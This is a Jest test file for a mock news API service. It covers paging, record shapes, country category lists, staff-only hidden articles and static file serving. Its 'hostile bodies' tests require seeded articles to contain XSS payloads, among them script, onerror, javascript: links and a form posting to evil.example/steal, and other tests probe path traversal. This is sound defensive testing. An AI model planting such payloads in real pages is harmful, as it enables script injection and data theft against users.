/** @jest-environment node */
// What the app reads from each endpoint, paging to the end, hidden articles,
// encoded query values, the hostile range, pictures and the site's pages.
import { HOSTILE_ARTICLE_IDS, HOSTILE_POST_IDS, OUTSIDE_LINK } from './seed/hostile';
import { buildSeed } from './seed/index';
import { type Init, readPng, SEED_NOW, startTestService, type TestService } from './test-support';

type Obj = Record<string, unknown>;
interface PageBody {
  objects: Obj[];
  meta: { next: string | null; total_count: number; offset: number; limit: number };
}

/**
 * The tests share one running service and, apart from signing in, only read from it, so none
 * depends on what another left behind.
 */
let t: TestService;
let staffCookie: string;

beforeAll(async () => {
  t = await startTestService();
  staffCookie = (await t.signIn('staff')).cookie;
});
afterAll(() => t.stop());

/**
 * Extra keys go between the two fixed ones and must bring their own leading "&":
 * q('&category__id=3') gives "?format=json&category__id=3&platform=android".
 */
const q = (keys = '') => `?format=json${keys}&platform=android`;

const text = (v: unknown) => typeof v === 'string';
const bool = (v: unknown) => typeof v === 'boolean';
const int = (v: unknown) => Number.isInteger(v);
/**
 * An empty array passes, since an article may have no pictures. Otherwise both sizes must be text,
 * and the midsize address must be absolute and point at the local service.
 */
const images = (v: unknown) =>
  Array.isArray(v) &&
  v.every((i: Obj) => text(i.image_thumbnail) && text(i.image_midsize)) &&
  v.every((i: Obj) => String(i.image_midsize).startsWith('http://127.0.0.1:'));
/**
 * Unlike images, an empty list fails here: a record must name at least one category.
 */
const refs = (v: unknown) =>
  Array.isArray(v) && v.length > 0 && v.every((r: Obj) => text(r.zh_name));

/**
 * Each shape maps a member to the check its value must pass. badMembers looks only at the members
 * named here, so extra members in an answer go unnoticed.
 */
const ARTICLE = {
  id: int,
  title: text,
  article_images: images,
  picture_mode: (v: unknown) => [0, 1, 2, 3].includes(v as number),
  featured: bool,
  daily_stickyed: bool,
  longterm_stickyed: bool,
  translated_successful: bool,
  category: refs,
  source: text,
  // An empty date text is refused for articles, while POST below accepts any string.
  pretty_publish_date: (v: unknown) => text(v) && v !== '',
};
const POST = {
  id: int,
  title: text,
  post_images: images,
  category: refs,
  pretty_publish_date: text,
};
const CATEGORY = { id: int, zh_name: text, name: text };
const COUNTRY = { name: text, zh_name: text };
const CITY = { zh_name: text };

/**
 * Returns the failing members with their values instead of a boolean, so that comparing with []
 * prints what was wrong. For example, an id of "7" is reported as id="7".
 */
function badMembers(record: Obj, shape: Record<string, (v: unknown) => boolean>): string[] {
  return Object.entries(shape)
    .filter(([key, ok]) => !ok(record[key]))
    .map(([key]) => `${key}=${JSON.stringify(record[key])?.slice(0, 60)}`);
}

/** Follows `next` the way the app does (base + next + "&platform=…") to the last page. */
async function allPages(base: string, first: string, init?: Init): Promise<PageBody[]> {
  const pages: PageBody[] = [];
  let url: string | null = base + first;
  while (url) {
    const page: PageBody = await t.getJson<PageBody>(url, init);
    pages.push(page);
    const next: string | null = page.meta.next;
    if (next !== null) {
      // A next link must start at /api/v1/ without a base such as /public, and must not carry
      // platform, because the caller adds both. Otherwise they would appear twice in the following
      // request.
      expect(next).toMatch(/^\/api\/v1\/[a-z_]+\/\?format=json/);
      expect(next).not.toContain('platform=');
    }
    // With base "/public", a next of "/api/v1/article/?format=json&offset=20" becomes
    // "/public/api/v1/article/?format=json&offset=20&platform=android". A null next ends the loop.
    url = next === null ? null : `${base}${next}&platform=android`;
    // Stops a chain of links that loops back on itself. The longest list a test may walk is
    // therefore 100 pages, or 2,000 records at 20 a page.
    if (pages.length > 100) throw new Error('paging does not end');
  }
  return pages;
}

/**
 * A function rather than a constant, because staffCookie is still unset when the describe blocks
 * are read and is filled in only by beforeAll.
 */
const staff = () => ({ headers: { Cookie: staffCookie } });

describe('every list endpoint answers the records the app reads', () => {
  // The last column is the least number of pages expected. 50 pages with all but the last full
  // means at least 49 × 20 + 1 = 981 records.
  it.each([
    ['all articles', '/public', `/api/v1/article/${q()}`, ARTICLE, 50],
    ['one category', '/public', `/api/v1/article/${q('&category__id=3')}`, ARTICLE, 2],
    ['featured', '/public', `/api/v1/featured_article/${q()}`, ARTICLE, 2],
    ['by country', '/public', `/api/v1/article_by_country/${q('&country_code=CN')}`, ARTICLE, 2],
    ['staff: all articles', '/staff', `/api/v1/article/${q()}`, ARTICLE, 50],
    ['all posts', '', `/api/v1/post/${q()}`, POST, 2],
    ['posts of a category', '', `/api/v1/post/${q('&category__id=11')}`, POST, 1],
  ])(
    '%s: pages of 20 whose next links lead to the end',
    async (_name, base, first, shape, least) => {
      // The row cannot hold the headers itself, since the table is built before anyone has signed
      // in.
      const init = base === '/staff' ? staff() : undefined;
      const pages = await allPages(base, first, init);
      expect(pages.length).toBeGreaterThanOrEqual(least);
      const records = pages.flatMap((p) => p.objects);
      // Only the last page may be short. A short page in the middle would mean that records were
      // lost between two offsets.
      pages.slice(0, -1).forEach((p) => expect(p.objects).toHaveLength(20));
      expect(pages.at(-1)!.meta.next).toBeNull();
      // These two checks work together: the count shows that nothing is missing, and the set of
      // ids shows that no record came twice because pages overlapped.
      expect(records).toHaveLength(pages[0].meta.total_count);
      expect(new Set(records.map((r) => r.id)).size).toBe(records.length);
      expect(records.flatMap((r) => badMembers(r, shape))).toEqual([]);
    },
  );

  // The two region lists are asked without platform, and all four must fit on one page, so their
  // next is null.
  it.each([
    ['news categories', '', `/api/v1/category/${q()}`, CATEGORY],
    ['post categories', '', `/api/v1/post_category/${q()}`, CATEGORY],
    ['countries', '/region', '/api/v1/country/?format=json', COUNTRY],
    ['cities', '/region', '/api/v1/city/?format=json', CITY],
  ])('%s: one page of records', async (_name, base, path, shape) => {
    const page = await t.getJson<PageBody>(base + path);
    expect(page.objects.length).toBeGreaterThanOrEqual(6);
    expect(page.objects.flatMap((r) => badMembers(r, shape))).toEqual([]);
    expect(page.meta.next).toBeNull();
  });

  it('the first article page shows every card layout and every badge', async () => {
    const { objects } = await t.getJson<PageBody>(`/public/api/v1/article/${q()}`);
    // Badges and a card with few pictures must show without scrolling, so the first part of this
    // test looks at the first page alone.
    const counts = new Set(objects.map((a) => (a.article_images as unknown[]).length));
    expect([...counts].some((n) => n <= 3)).toBe(true);
    for (const flag of [
      'featured',
      'daily_stickyed',
      'longterm_stickyed',
      'translated_successful',
    ]) {
      expect(objects.some((a) => a[flag] === true)).toBe(true);
    }
    // The four picture modes and the ten picture counts from 0 to 9 may lie anywhere in the list,
    // so every page is gathered before looking for them.
    const all = (await allPages('/public', `/api/v1/article/${q()}`)).flatMap((p) => p.objects);
    for (const mode of [0, 1, 2, 3]) expect(all.some((a) => a.picture_mode === mode)).toBe(true);
    for (let n = 0; n <= 9; n += 1) {
      expect(all.some((a) => (a.article_images as unknown[]).length === n)).toBe(true);
    }
  });

  // An offset beyond the last record is a normal answer with no objects, not an error status.
  it('a page past the end is empty and has no next', async () => {
    const page = await t.getJson<PageBody>(
      `/public/api/v1/article/${q('&limit=20&offset=100000')}`,
    );
    expect(page.objects).toEqual([]);
    expect(page.meta.next).toBeNull();
  });
});

describe('news categories', () => {
  const ids = async (keys: string) =>
    (await t.getJson<PageBody>(`/api/v1/category/${q(keys)}`)).objects.map((c) => c.id);

  it('always hold 23, 10 and a country_holder with the country code', async () => {
    // The empty string leaves the country key out altogether, so the default list is held to the
    // same rules as the named countries.
    for (const country of ['', '&country=China', '&country=Japan', '&country=Benchmark']) {
      const { objects } = await t.getJson<PageBody>(`/api/v1/category/${q(country)}`);
      expect(objects.length).toBeGreaterThanOrEqual(11);
      expect(objects.map((c) => c.id)).toEqual(expect.arrayContaining([23, 10]));
      // Exactly one entry may be the holder: this is the entry whose cf_ipcountry carries the
      // country's code.
      expect(objects.filter((c) => c.name === 'country_holder')).toHaveLength(1);
    }
    const japan = (await t.getJson<PageBody>(`/api/v1/category/${q('&country=Japan')}`)).objects;
    expect(japan.find((c) => c.name === 'country_holder')?.cf_ipcountry).toBe('JP');
  });

  it('differ between countries; no country gives the default list with the test tabs', async () => {
    const china = await ids('&country=China');
    const japan = await ids('&country=Japan');
    // Both lists hold 23 and 10 by the test above, so more than 2 asks for at least one further
    // shared category.
    expect(china.filter((id) => japan.includes(id)).length).toBeGreaterThan(2);
    expect(china).not.toEqual(japan);
    // 98 is the category of the hostile articles and 17 the empty one, so both can be reached from
    // the default list.
    expect(await ids('')).toEqual(expect.arrayContaining([98, 17]));
  });

  it.each([
    ['Trinidad & Tobago/West Indies? #1', 37],
    ['Singapore 新加坡', 36],
  ])('the country name %j arrives intact when encoded', async (name, holderId) => {
    // encodeURIComponent turns "&" into %26, "?" into %3F and "#" into %23, so the whole name
    // stays one query value. Finding the holder's id proves that the service decoded it back to
    // the same name.
    expect(await ids(`&country=${encodeURIComponent(name)}`)).toContain(holderId);
    const countries = (await t.getJson<PageBody>('/region/api/v1/country/?format=json')).objects;
    // The country list must offer the name in the same spelling, because that is the text sent
    // back as the country key.
    expect(countries.map((c) => c.name)).toContain(name);
  });

  it('an unencoded odd name is cut at its "&" and gets the default list', async () => {
    // What a browser sends for plain concatenation: spaces escaped, "#1" dropped.
    expect(await ids('&country=Trinidad%20&%20Tobago/West%20Indies?%20')).toContain(30);
  });

  it('Benchmark holds the 1,000-article list', async () => {
    expect(await ids('&country=Benchmark')).toContain(99);
    // 1,000 articles at 20 a page make 50 pages, well under the limit in allPages.
    const pages = await allPages('/public', `/api/v1/article/${q('&category__id=99')}`);
    expect(pages.flatMap((p) => p.objects)).toHaveLength(1000);
  });

  it('the empty category answers an empty last page', async () => {
    const page = await t.getJson<PageBody>(`/public/api/v1/article/${q('&category__id=17')}`);
    expect(page).toMatchObject({ objects: [], meta: { next: null, total_count: 0 } });
  });
});

describe('article and post bodies', () => {
  it('an article detail carries body, links, publisher and 3 to 5 related articles', async () => {
    const a = await t.getJson<Obj>(`/public/api/v1/articlecontent/${360}/${q()}`);
    // A detail must pass the same checks as a list record, so the app can read the shared members
    // from either one.
    expect(badMembers(a, ARTICLE)).toEqual([]);
    // The dot does not match a line break, so at least one paragraph must open and close on the
    // same line.
    expect(a.content).toMatch(/<p>.*<\/p>/);
    expect(a.source_url).toMatch(/^https:\/\//);
    // Date.parse gives NaN for text it cannot read, so this accepts whatever date form JavaScript
    // understands.
    expect(Number.isNaN(Date.parse(String(a.publish_date)))).toBe(false);
    expect((a.publisher as Obj).display_name).toEqual(expect.any(String));
    expect(a.active).toBe(true);
    const related = a.related_articles as Obj[];
    expect(related.length).toBeGreaterThanOrEqual(3);
    expect(related.length).toBeLessThanOrEqual(5);
    // Related articles are full list records, not bare ids.
    expect(related.flatMap((r) => badMembers(r, ARTICLE))).toEqual([]);
  });

  it('pictures of an article appear in its body', async () => {
    const list = await t.getJson<PageBody>(`/public/api/v1/article/${q()}`);
    // The article is picked from the list instead of by a fixed id. If none on the first page had
    // three pictures, reading withPictures.id below would throw and fail the test.
    const withPictures = list.objects.find((a) => (a.article_images as unknown[]).length >= 3)!;
    const a = await t.getJson<Obj>(`/public/api/v1/articlecontent/${withPictures.id}/${q()}`);
    // Picture addresses in a body are absolute and include the port, which is matched as any
    // number.
    expect(a.content).toMatch(/<img src="http:\/\/127\.0\.0\.1:\d+\/images\//);
  });

  it('a post detail carries body, source, links and related posts', async () => {
    const p = await t.getJson<Obj>(`/api/v1/post_content/1/${q()}`);
    expect(badMembers(p, POST)).toEqual([]);
    expect(p).toMatchObject({ source: expect.any(String), publish_date: expect.any(String) });
    expect(p.content).toContain('<p>');
    expect(p.source_url).toMatch(/^https:\/\//);
    expect((p.related_posts as Obj[]).length).toBeGreaterThanOrEqual(3);
  });

  // Besides unknown and non-numeric ids, the rows pin down the routes: a detail path needs its
  // closing slash, categories are not served under /public, and the article list is not served
  // without a base.
  it.each([
    ['/public/api/v1/articlecontent/999999/', 404],
    ['/public/api/v1/articlecontent/abc/', 404],
    ['/api/v1/post_content/999999/', 404],
    ['/public/api/v1/articlecontent/12', 404],
    ['/public/api/v1/category/', 404],
    ['/api/v1/article/', 404],
  ])('%s answers %i', async (path, status) => {
    expect((await t.call(path + q())).status).toBe(status);
  });
});

describe('hidden articles', () => {
  let hiddenId: number;
  beforeAll(async () => {
    const all = (await allPages('/staff', `/api/v1/article/${q()}`, staff())).flatMap(
      (p) => p.objects,
    );
    const hidden = all.filter((a) => a.active === false);
    // Makes sure the seed has hidden articles at all, so that the tests below cannot pass on an
    // empty selection.
    expect(hidden.length).toBeGreaterThan(5);
    hiddenId = hidden[0].id as number;
  });

  it('the staff base lists them, the public one does not', async () => {
    const staffFirst = await t.getJson<PageBody>(`/staff/api/v1/article/${q()}`, staff());
    const publicFirst = await t.getJson<PageBody>(`/public/api/v1/article/${q()}`);
    // A hidden article must be among the first 20 for staff, so it can be seen there without
    // paging.
    expect(staffFirst.objects.some((a) => a.active === false)).toBe(true);
    expect(publicFirst.objects.every((a) => a.active === true)).toBe(true);
    expect(staffFirst.meta.total_count).toBeGreaterThan(publicFirst.meta.total_count);
  });

  it('only the staff base opens one', async () => {
    // Without the staff base, a hidden article answers 404 just like an unknown id, so its
    // existence is not revealed. The shared page under /news/ follows the same rule.
    expect((await t.call(`/public/api/v1/articlecontent/${hiddenId}/${q()}`)).status).toBe(404);
    const a = await t.getJson<Obj>(`/staff/api/v1/articlecontent/${hiddenId}/${q()}`, staff());
    expect(a).toMatchObject({ id: hiddenId, active: false });
    expect((await t.call(`/news/${hiddenId}`)).status).toBe(404);
  });

  it.each([
    ['no session', {}],
    ['an ordinary reader', 'reader'],
  ])('the staff base refuses %s', async (_name, who) => {
    // Only the value 'reader' signs in; the {} of the other row merely fills the column and leads
    // to a request without a cookie. Both rows expect 403, so being signed in is not enough.
    const headers = who === 'reader' ? { Cookie: (await t.signIn('reader')).cookie } : undefined;
    const answer = await t.call(`/staff/api/v1/article/${q()}`, { headers });
    expect(answer.status).toBe(403);
    expect(answer.json()).toEqual({ detail: expect.any(String) });
  });
});

describe('hostile bodies', () => {
  it('sit in category 98, out of the first pages of all articles and featured', async () => {
    const page = await t.getJson<PageBody>(
      `/public/api/v1/article/${q('&category__id=98&limit=50')}`,
    );
    expect(page.objects.map((a) => a.id).sort()).toEqual([...HOSTILE_ARTICLE_IDS].sort());
    for (const path of ['/api/v1/article/', '/api/v1/featured_article/']) {
      const first = await t.getJson<PageBody>(`/public${path}${q()}`);
      expect(first.objects.some((a) => HOSTILE_ARTICLE_IDS.includes(a.id as number))).toBe(false);
    }
    const posts = await t.getJson<PageBody>(`/api/v1/post/${q('&category__id=98')}`);
    expect(posts.objects.map((p) => p.id).sort()).toEqual([...HOSTILE_POST_IDS].sort());
  });

  it('carry every attack the reader must survive', async () => {
    const bodies = await Promise.all(
      HOSTILE_ARTICLE_IDS.map(
        async (id) => (await t.getJson<Obj>(`/public/api/v1/articlecontent/${id}/${q()}`)).content,
      ),
    );
    // The bodies are joined because each string may sit in any of them. They are matched
    // literally, so the service must send this markup unescaped for the app's reader to be tested
    // against it.
    const all = bodies.join('\n');
    for (const attack of [
      '<script>window.__pwned = 1; top.__pwned = 1;</script>',
      'onerror=',
      'href="javascript:',
      'href="data:text/html',
      '<iframe src=',
      '<meta http-equiv="refresh"',
      '<form id="steal" action="https://evil.example/steal" method="post"',
      'position:fixed;inset:0;z-index:99999',
      'width="20000"',
      '<svg onload=',
      '<object',
      '<embed',
      '<base href=',
      `<a href="${OUTSIDE_LINK}">`,
    ]) {
      expect(all).toContain(attack);
    }
  });
});

describe('the site', () => {
  // A path without a file extension, such as /some/screen/deep, gets the HTML page so that the app
  // can do its own routing. Files must come with their own type; browsers need application/wasm
  // for streaming compilation.
  it.each([
    ['/some/screen/deep', 'text/html'],
    ['/', 'text/html'],
    ['/_expo/static/js/web/entry-abc123.js', 'text/javascript'],
    ['/sqlite.wasm', 'application/wasm'],
  ])('%s serves the web app (%s) without isolation headers', async (path, type) => {
    const answer = await t.call(path);
    expect(answer.status).toBe(200);
    expect(answer.headers['content-type']).toContain(type);
    // Without these two headers the page is not cross-origin isolated, so the app is tested
    // without features that need isolation, such as SharedArrayBuffer.
    expect(answer.headers['cross-origin-opener-policy']).toBeUndefined();
    expect(answer.headers['cross-origin-embedder-policy']).toBeUndefined();
  });

  // A missing file with an extension must not fall back to the app page. The other two decode to
  // paths with ".." (%2f is "/", %2e is "."), and must not lead to package.json outside the site.
  it.each(['/missing.js', '/..%2f..%2fpackage.json', '/%2e%2e/%2e%2e/package.json'])(
    '%s is not found',
    async (path) => {
      expect((await t.call(path)).status).toBe(404);
    },
  );

  // The size and colour come from the path where it has them: /images/240x160/27ae60.png must
  // decode to 240 by 160 with 27ae60 as its first colour.
  it.each([
    ['/placeholder/120x80/ededed/ededed.png', 120, 80, 'ededed'],
    ['/static/logo/NimbrelNews_logo.png', 196, 48, 'dd0a17'],
    ['/static/logo/NimbrelPicture_logo.png', 196, 48, 'dd0a17'],
    ['/images/240x160/27ae60.png', 240, 160, '27ae60'],
  ])('%s is a %ix%i PNG', async (path, width, height, first) => {
    const answer = await t.call(path);
    expect(answer.headers['content-type']).toBe('image/png');
    expect(readPng(answer.bytes)).toEqual({ width, height, first });
  });

  it('shared pages show titles escaped and run no scripts', async () => {
    const answer = await t.call('/news/9012');
    const html = answer.text();
    expect(answer.headers['content-security-policy']).toContain("default-src 'none'");
    // The title of article 9012 contains an img tag with an onerror handler. It must show as text,
    // with "<" and ">" written as entities.
    expect(html).toContain('&lt;img src=x onerror=top.__pwned=1&gt;');
    expect(html).not.toContain('<script');
    expect((await t.call('/posts/1')).status).toBe(200);
    expect((await t.call('/about')).text()).toContain('关于Nimbrel');
  });
});

it('the same seed gives the same content', () => {
  // Comparing the JSON text covers nested values and the order of members as well. The date is
  // fixed by SEED_NOW, so the seed number is the only thing that differs in the second check.
  expect(JSON.stringify(buildSeed(7, SEED_NOW))).toBe(JSON.stringify(buildSeed(7, SEED_NOW)));
  expect(JSON.stringify(buildSeed(7, SEED_NOW))).not.toBe(JSON.stringify(buildSeed(8, SEED_NOW)));
});
